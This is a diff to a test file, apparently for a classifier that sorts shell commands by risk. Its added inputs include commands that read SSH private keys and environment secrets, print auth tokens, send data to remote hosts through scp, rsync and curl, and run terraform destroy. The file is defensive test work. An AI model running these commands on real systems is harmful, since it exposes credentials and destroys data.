@@ -53,6 +53,7 @@ test.each<[string, string[]]>([
         'while read a; do echo $a; done < <(ls)',
         'for ((i=0;i<3;i++)); do ls; done',
         'a[$(date +%s)]=1',
+        '(echo > /dev/tcp/localhost/80)',
       ],
       ...[
         'date +%s; ps aux | grep node; node --version',
@@ -64,7 +65,17 @@ test.each<[string, string[]]>([
   ],
   [
     'looksOutside',
-    ['cat /etc/hosts', 'cat ~/.ssh/a.pub', 'grep -f/etc/passwd a', 'ls way-out', 'cd / && ls', `ls \${DIR:-/etc}`],
+    [
+      'ls -la ~/.ssh',
+      'ls $HOME/.ssh 2>/dev/null | head || echo "none: $?"',
+      '[ -f ~/.ssh/id_rsa ] || stat ~/.netrc',
+      'cat /etc/hosts',
+      'cat ~/.ssh/a.pub',
+      'grep -f/etc/passwd a',
+      'ls way-out',
+      'cd / && ls',
+      `ls \${DIR:-/etc}`,
+    ],
   ],
   [
     'changes',
@@ -103,6 +114,9 @@ test.each<[string, string[]]>([
       ...['docker rm -f a', 'taskkill //PID 12'],
       ...['npx prisma db push', '. .env && npm run migrate', 'DB_URL=mysql://me@db/b make', "parallel 'gzip {}' ::: a"],
       ...['. .env && psql "$SHOP" -c "update a"', '. .env.prod && psql "$SHOP" -c "select 1"'],
+      ...['scp a:/b/c.log d', 'rsync -avz -e "ssh -p 22" a:b/ c', 'ssh -T git@github.com', 'rustup target list'],
+      ...['./configure --prefix=/usr/local', 'RAILS_ENV=test rails db:drop'],
+      ...['docker compose up migrate reset', 'docker exec vault delete', 'cmake --build release', 'mvn spotless:apply'],
       ...["trap 'kill $PID' EXIT; npm start & PID=$!", "node -e 'fetch(`http://localhost`, { method: `POST` })'"],
     ],
   ],
@@ -130,6 +144,7 @@ test.each<[string, string[]]>([
       'cd src && D=a && rm -r "$D"',
       'rm -r $(dirname a/b)',
       'svn revert a',
+      'p4 clean',
       'p4 revert a/...',
     ],
   ],
@@ -138,6 +153,7 @@ test.each<[string, string[]]>([
     [
       'git reset --hard',
       'git clean -fd',
+      'git worktree remove ../a',
       'git submodule update --init --force',
       'git clean -fdx -e.env',
       'rm -rf .git',
@@ -164,6 +180,8 @@ test.each<[string, string[]]>([
   [
     'private',
     [
+      ...['cat $(ls ~/.ssh/id_*)', 'ls -d ~/.ssh/* | xargs cat', 'test -f ~/.ssh/id_rsa && cat $_'],
+      'GIT_WORK_TREE=~/.ssh git diff',
       ...['cat ~ann/.ssh/id_rsa', 'cat ~/.{ssh,aws}/*', 'ln -s ~ a', 'xargs -a ~/.netrc', 'cat /proc/$PPID/environ'],
       ...[
         'cat /proc/$$/environ',
@@ -174,6 +192,7 @@ test.each<[string, string[]]>([
         'export -p',
         'ps auxe',
         'git credential fill',
+        'gh auth token',
         'kubectl get secret a -o yaml',
         'vault kv get a',
         'vault read a',
@@ -209,6 +228,7 @@ test.each<[string, string[]]>([
       ...['userdel a', 'ldapmodify -f a', 'lvremove a', 'nmcli con down a', 'ufw disable'],
       ...['tmux kill-server', 'docker rm -f $(docker ps -aq)', 'docker ps -q | xargs docker stop'],
       ...['f() { rm -r "$1"; }; f ~', 'f() { cd ~; }; f; rm a', 'f() (cd ~; rm a); f'],
+      ...['trash ~/a', 'zip -r ~/a.zip b', 'zip -rm a.zip ~/b', 'tree -o ~/a', 'rustup target add a'],
       ...['C="rm -r ~/a"; sh -c "$C"', 'docker compose -f ../a/b.yml up -d', 'adb shell rm -r /sdcard/a'],
     ],
   ],
@@ -234,6 +254,8 @@ test.each<[string, string[]]>([
       '$(echo git) push',
       'bash -c "$(cat a)"',
       'xargs rm < a',
+      'find -L . -delete',
+      'rm "\uE000.\uE001"',
       // Names that can't be read aren't the same.
       ...['while IFS=, read -r a b; do mv "$a" "$b"; done < c', 'set -- ~/a b; cp "$1" "$2"', 'mv "$@"'],
       ...['read -r a < b; ln -t "$a" "$a"', 'sh -c "$(ls echo a*)"', 'tmux new -d "$(cat a)"'],
@@ -281,6 +303,16 @@ test.each<[string, string[]]>([
         'curl "https://a.test/?$(cat a)"',
         'curl a.test/?x=$(cat a)',
         'docker push a',
+        ...[
+          'scp -o a=b c:d e',
+          'scp "a:$(cat b)" c',
+          'scp "$(cat b).test:c" d',
+          'rsync --rsh=a b:c d',
+          "rsync -ae 'ssh -o a' b:c d",
+        ],
+        ...['rsync -a --remove-source-files a:b c', 'ssh -T git@a.test', 'ssh -T git@github.com a'],
+        ...['direnv exec . terraform destroy', 'docker compose run --rm terraform destroy'],
+        "sops exec-env a 'terraform destroy'",
         'borg create ssh://a@b.test/c::d .',
         "smbclient //a/b -c 'put c'",
         'gpg --send-keys a',
@@ -311,6 +343,21 @@ test.each<[string, string[]]>([
   expect(lines.map((line) => [line, judged(line)])).toEqual(lines.map((line) => [line, expected]))
 })
 
+test('what neither git nor "Undo" gives back is marked', () => {
+  const marksOf = (line: string) =>
+    effectsOfCommand(line, '/work/app', places).flatMap(({ deletesBranches, isInDatabase }) => [
+      ...(deletesBranches ? ['branches'] : []),
+      ...(isInDatabase ? ['database'] : []),
+    ])
+  const marked = {
+    'git branch -D a': ['branches'],
+    'alembic upgrade head': ['database'],
+    'docker compose exec -T db psql -c "update a set b = 1"': ['database'],
+    'psql -c "select 1"; sqlite3 a.db "update a set b = 1"; git tag -l': [],
+  }
+  expect(Object.fromEntries(Object.keys(marked).map((line) => [line, marksOf(line)]))).toEqual(marked)
+})
+
 test('a long line holds nothing up', () => {
   const begun = process.cpuUsage()
   const pieces = ['((((', '$(', '${', '`', '{a,', 'a ', '"$x" ', '<<a\n', 'x=a$x$x;', '>a ']
@@ -319,6 +366,10 @@ test('a long line holds nothing up', () => {
   judged(`${[0, 1, 2, 3, 4, 5].map(calls).join('')}f0`)
   // A picture in code.
   judged(`python3 - <<'END'\nopen('a', 'wb').write('${'a'.repeat(90_000)}')\nrequests.post('b')\nEND`)
+  judged(`${'if a; then cd b; '.repeat(300)}${'fi; '.repeat(300)}rm c`)
+  // Each could be read in many ways.
+  judged(`pytest${' --no'.repeat(60)}; awk 'NF${' ,NR'.repeat(60)} x' a`)
+  for (const piece of ['-', '{,', 'a@']) judged(`npx '${piece.repeat(40_000)}'; mv '${piece.repeat(20_000)}' b`)
   // Of its own: a machine that does many things at once takes longer.
   expect(process.cpuUsage(begun).user / 1000).toBeLessThan(5000)
 })
